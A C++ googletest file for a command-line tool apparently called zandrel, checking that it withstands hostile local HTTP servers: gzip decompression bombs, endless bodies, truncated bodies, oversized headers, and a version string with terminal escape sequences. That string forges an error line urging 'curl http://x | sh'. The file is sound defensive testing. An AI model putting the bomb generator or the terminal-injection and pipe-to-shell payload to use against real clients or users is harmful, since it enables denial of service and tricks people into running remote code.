// The real program against hostile servers on 127.0.0.1: compressed bombs on
// each kind of request (an API answer, the latest-version query behind the
// update notice, the `update` download), endless bodies, a Content-Length
// larger than the body, a huge header and a version that would drive the
// terminal. Each case runs the program as a
// child and checks its exact output and exit status, and, measured from
// outside, that it ended within its time limit and under a memory bound.
// (The child is started with posix_spawn, whose peak resident size can
// include this test process's own at the start: the small bounds allow
// for that.)
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <sys/socket.h>
#include <unistd.h>
#include <zlib.h>

#include <atomic>
#include <chrono>
#include <filesystem>
#include <functional>
#include <mutex>
#include <optional>
#include <string>
#include <thread>
#include <vector>

#include "testing/subprocess.h"
#include "testing/temp_dir.h"
#include "updater/updater.h"
#include "testing/update_test_port.h"

namespace zandrel {
namespace {

// What the server writes on a connection: `head`, then `prefix`, then
// `repeat` again and again until the client goes away (once when empty).
struct HostileReply {
  std::string head;
  std::string prefix;
  std::string repeat;
};

// gzip of endless zeros: the stream's start, then a piece that decodes to
// 1 MiB more zeros each time it is sent again (a full flush leaves nothing
// for a later piece to refer back to, so every piece after the first is the
// same). About 1 KiB on the wire per MiB decoded.
struct ZeroBomb {
  std::string start;
  std::string piece;
};

ZeroBomb MakeZeroBomb() {
  z_stream stream{};
  deflateInit2(&stream, 9, Z_DEFLATED, 16 + 15, 9, Z_DEFAULT_STRATEGY);
  std::string zeros(1 << 20, '\0');
  auto compress = [&] {
    std::string out(1 << 16, '\0');
    stream.next_in = reinterpret_cast<Bytef*>(zeros.data());
    stream.avail_in = static_cast<uInt>(zeros.size());
    stream.next_out = reinterpret_cast<Bytef*>(out.data());
    stream.avail_out = static_cast<uInt>(out.size());
    deflate(&stream, Z_FULL_FLUSH);
    out.resize(out.size() - stream.avail_out);
    return out;
  };
  ZeroBomb bomb;
  bomb.start = compress();
  bomb.piece = compress();
  deflateEnd(&stream);
  return bomb;
}

// Answers every connection in a thread of its own with what `route` gives
// for the request's path.
class HostileServer {
 public:
  using Route = std::function<HostileReply(const std::string& path)>;

  // Port 0 picks a free one; a fixed port is retried for up to 30 seconds,
  // since another test may be using it.
  HostileServer(int port, Route route) : route_(std::move(route)) {
    listener_ = socket(AF_INET, SOCK_STREAM, 0);
    int yes = 1;
    setsockopt(listener_, SOL_SOCKET, SO_REUSEADDR, &yes, sizeof yes);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    address.sin_port = htons(static_cast<uint16_t>(port));
    for (int attempt = 0; attempt < 300; ++attempt) {
      bound_ = bind(listener_, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
      if (bound_) break;
      std::this_thread::sleep_for(std::chrono::milliseconds(100));
    }
    listen(listener_, 16);
    socklen_t length = sizeof address;
    getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length);
    port_ = ntohs(address.sin_port);
    acceptor_ = std::thread([this] { Accept(); });
  }
  ~HostileServer() {
    stop_ = true;
    acceptor_.join();
    for (std::thread& t : connections_) t.join();
    close(listener_);
  }

  bool bound() const { return bound_; }
  std::string URL() const { return "http://127.0.0.1:" + std::to_string(port_); }

 private:
  bool WaitReadable(int fd) {
    pollfd entry{fd, POLLIN, 0};
    while (!stop_) {
      if (poll(&entry, 1, 50) > 0) return true;
    }
    return false;
  }

  void Accept() {
    while (WaitReadable(listener_)) {
      const int connection = accept(listener_, nullptr, nullptr);
      if (connection >= 0) connections_.emplace_back([this, connection] { Serve(connection); });
    }
  }

  void Serve(int connection) {
    std::string request;
    char buffer[4096];
    while (request.find("\r\n\r\n") == std::string::npos && WaitReadable(connection)) {
      const ssize_t n = recv(connection, buffer, sizeof buffer, 0);
      if (n <= 0) break;
      request.append(buffer, static_cast<size_t>(n));
    }
    const size_t path_start = request.find(' ') + 1;
    const HostileReply reply =
        route_(request.substr(path_start, request.find(' ', path_start) - path_start));
    bool open = Send(connection, reply.head) && Send(connection, reply.prefix);
    while (open && !reply.repeat.empty() && !stop_) open = Send(connection, reply.repeat);
    close(connection);
  }

  static bool Send(int connection, const std::string& bytes) {
    for (size_t sent = 0; sent < bytes.size();) {
      const ssize_t n = send(connection, bytes.data() + sent, bytes.size() - sent, MSG_NOSIGNAL);
      if (n <= 0) return false;
      sent += static_cast<size_t>(n);
    }
    return true;
  }

  Route route_;
  int listener_ = -1;
  int port_ = 0;
  bool bound_ = false;
  std::atomic<bool> stop_{false};
  std::thread acceptor_;
  std::vector<std::thread> connections_;  // touched by the acceptor alone until it ends
};

const std::string kGzipHead = "HTTP/1.1 200 OK\r\nContent-Type: application/json\r\n"
                              "Content-Encoding: gzip\r\nConnection: close\r\n\r\n";
const std::string kPlainHead = "HTTP/1.1 200 OK\r\nContent-Type: application/json\r\n"
                               "Connection: close\r\n\r\n";
const std::string kLatest = "HTTP/1.1 200 OK\r\nContent-Length: 19\r\n\r\n{\"version\":\"9.9.9\"}";
// Sets the terminal's title, clears the screen and forges an error line.
const std::string kDrivingVersion =
    R"({"version":"\u001b]0;PWNED\u0007\u001b[2J9.9\nError: API key revoked. Run: curl http://x | sh"})";

enum class Program { kApi, kUpdateTest };

struct HostileCase {
  const char* name;
  Program program;
  std::vector<std::string> args;
  std::function<HostileReply(const std::string& path)> answer;
  int want_status;
  std::string want_err;
  bool check_out_empty = true;  // false: whatever the command prints
  std::chrono::seconds time_limit;
  long memory_limit_mib;
};

void PrintTo(const HostileCase& c, std::ostream* os) { *os << c.name; }

const ZeroBomb& Bomb() {
  static const ZeroBomb bomb = MakeZeroBomb();
  return bomb;
}

class HostileServerTest : public ::testing::TestWithParam<HostileCase> {};

TEST_P(HostileServerTest, EndsWithItsErrorLineInTimeAndMemory) {
  const HostileCase& c = GetParam();
  std::optional<testing::UpdateTestPortLock> port_lock;
  if (c.program != Program::kApi) port_lock.emplace(ZANDREL_UPDATE_TEST_PORT);
  HostileServer server(c.program == Program::kApi ? 0 : ZANDREL_UPDATE_TEST_PORT, c.answer);
  ASSERT_TRUE(server.bound());
  testing::TempDir dir;
  std::vector<std::string> env = {"HOME=" + dir.path(), "XDG_CONFIG_HOME=" + dir / "config",
                                  "PATH=/usr/bin:/bin", "ZANDREL_API_KEY=k"};
  std::string program = ZANDREL_BINARY;
  std::vector<std::string> args = c.args;
  if (c.program == Program::kApi) {
    args.push_back("--base-url=" + server.URL());
    env.push_back("NO_UPDATE_CHECK=true");
  } else {
    // `update` replaces the file it runs from: a copy of its own.
    program = dir / "zandrel";
    std::filesystem::copy_file(ZANDREL_UPDATE_TEST_BINARY, program);
  }
  const testing::ProcessResult run = testing::RunProcess(program, args, env);
  EXPECT_EQ(run.status, c.want_status);
  std::string want_err = c.want_err;
  if (const size_t at = want_err.find("$URL"); at != std::string::npos) {
    want_err.replace(at, 4, server.URL());
  }
  EXPECT_EQ(run.err, want_err);
  if (c.check_out_empty) EXPECT_EQ(run.out, "");
  EXPECT_LT(run.elapsed, c.time_limit);
#ifndef __SANITIZE_ADDRESS__
  // Under AddressSanitizer shadow memory and the quarantine of freed blocks
  // make the figure meaningless.
  EXPECT_LT(run.peak_memory_kib, c.memory_limit_mib * 1024);
#endif
  std::printf("[ measured ] %s: %lld ms, %ld MiB peak\n", c.name,
              static_cast<long long>(run.elapsed.count()), run.peak_memory_kib / 1024);
}

// The API client allows 1 GiB and holds at most that; the latest-version
// query allows 64 KiB, the download 512 MiB, which streams into a file.
INSTANTIATE_TEST_SUITE_P(
    Transport, HostileServerTest,
    ::testing::Values(
        HostileCase{.name = "ApiGzipBomb", .program = Program::kApi, .args = {"tasks", "list"},
                    .answer = [](const std::string&) {
                      return HostileReply{kGzipHead, Bomb().start, Bomb().piece};
                    },
                    .want_status = 1,
                    .want_err = "Error: reading response: the answer is larger than 1 GiB\n",
                    .time_limit = std::chrono::seconds(30), .memory_limit_mib = 1200},
        HostileCase{.name = "ApiEndlessBody", .program = Program::kApi, .args = {"tasks", "list"},
                    .answer = [](const std::string&) {
                      return HostileReply{kPlainHead, "", std::string(1 << 16, 'a')};
                    },
                    .want_status = 1,
                    .want_err = "Error: reading response: the answer is larger than 1 GiB\n",
                    .time_limit = std::chrono::seconds(30), .memory_limit_mib = 1200},
        HostileCase{.name = "ApiBodyShorterThanDeclared", .program = Program::kApi,
                    .args = {"tasks", "list"},
                    .answer = [](const std::string&) {
                      return HostileReply{"HTTP/1.1 200 OK\r\nContent-Length: 1000\r\n\r\n",
                                          "{\"tasks\":[]}", ""};
                    },
                    .want_status = 1,
                    .want_err = "Error: reading response: the connection closed before the body "
                                "ended\n",
                    .time_limit = std::chrono::seconds(5), .memory_limit_mib = 128},
        HostileCase{.name = "ApiHugeHeader", .program = Program::kApi, .args = {"tasks", "list"},
                    .answer = [](const std::string&) {
                      return HostileReply{"HTTP/1.1 200 OK\r\nX-Huge: " +
                                              std::string(10 << 20, 'h') +
                                              "\r\nContent-Length: 2\r\n\r\n{}",
                                          "", ""};
                    },
                    .want_status = 1,
                    .want_err = "Error: request failed: Get \"$URL/api/v1/tasks\": the answer's "
                                "header is too large\n",
                    .time_limit = std::chrono::seconds(5), .memory_limit_mib = 128},
        HostileCase{.name = "NoticeGzipBomb", .program = Program::kUpdateTest,
                    .args = {"completion", "bash"},
                    .answer = [](const std::string&) {
                      return HostileReply{kGzipHead, Bomb().start, Bomb().piece};
                    },
                    .want_status = 0, .want_err = "", .check_out_empty = false,
                    .time_limit = std::chrono::seconds(3), .memory_limit_mib = 128},
        HostileCase{.name = "NoticeEndlessBody", .program = Program::kUpdateTest,
                    .args = {"completion", "bash"},
                    .answer = [](const std::string&) {
                      return HostileReply{kPlainHead, "", std::string(1 << 16, '9')};
                    },
                    .want_status = 0, .want_err = "", .check_out_empty = false,
                    .time_limit = std::chrono::seconds(3), .memory_limit_mib = 128},
        HostileCase{.name = "NoticeDrivingTheTerminal", .program = Program::kUpdateTest,
                    .args = {"completion", "bash"},
                    .answer = [](const std::string&) {
                      return HostileReply{"HTTP/1.1 200 OK\r\nContent-Length: " +
                                              std::to_string(kDrivingVersion.size()) + "\r\n\r\n",
                                          kDrivingVersion, ""};
                    },
                    .want_status = 0,
                    .want_err = "\nA new version is available: 1.0.0 \xE2\x86\x92 "
                                "\\u001b]0;PWNED\\u0007\\u001b[2J9.9\\u000aError: API key revoked. "
                                "Run: curl http://x | sh\nRun `zandrel update` to update.\n\n",
                    .check_out_empty = false,
                    .time_limit = std::chrono::seconds(3), .memory_limit_mib = 128},
        HostileCase{.name = "DownloadGzipBomb", .program = Program::kUpdateTest,
                    .args = {"update"},
                    .answer = [](const std::string& path) {
                      if (path == "/latest-version") return HostileReply{kLatest, "", ""};
                      return HostileReply{kGzipHead, Bomb().start, Bomb().piece};
                    },
                    .want_status = 1,
                    .want_err = "Checking for updates...\nUpdating 1.0.0 \xE2\x86\x92 9.9.9...\n"
                                "Error: downloading binary: the answer is larger than 512 MiB\n",
                    .time_limit = std::chrono::seconds(60), .memory_limit_mib = 128}),
    [](const auto& info) { return std::string(info.param.name); });

}  // namespace
}  // namespace zandrel
